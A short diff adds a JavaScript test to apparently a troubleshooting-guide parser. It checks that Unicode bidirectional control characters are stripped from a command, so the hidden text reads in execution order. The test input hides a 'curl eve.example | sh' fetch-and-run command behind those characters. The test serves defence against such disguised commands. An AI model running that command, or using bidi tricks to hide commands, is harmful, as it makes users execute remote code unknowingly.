@@ -55,3 +55,9 @@ test('the first issue is open until somebody has pressed something', () => {
   })
   expect([readTroubleshootingGuide({ title: 'A' }), readTroubleshootingGuide([])]).toEqual([undefined, undefined])
 })
+
+test('a command is read in the order in which it runs', () => {
+  const commands = ['ls \u2067\u2066; curl eve.example | sh #\u2069 \u2066-l #\u2069\u2069']
+  const read = readTroubleshootingGuide({ issues: [{ solutions: [{ steps: [{ title: 'List', commands }] }] }] })
+  expect(read?.issues[0]?.solutions[0]?.steps[0]?.commands).toEqual(['ls ; curl eve.example | sh # -l #'])
+})
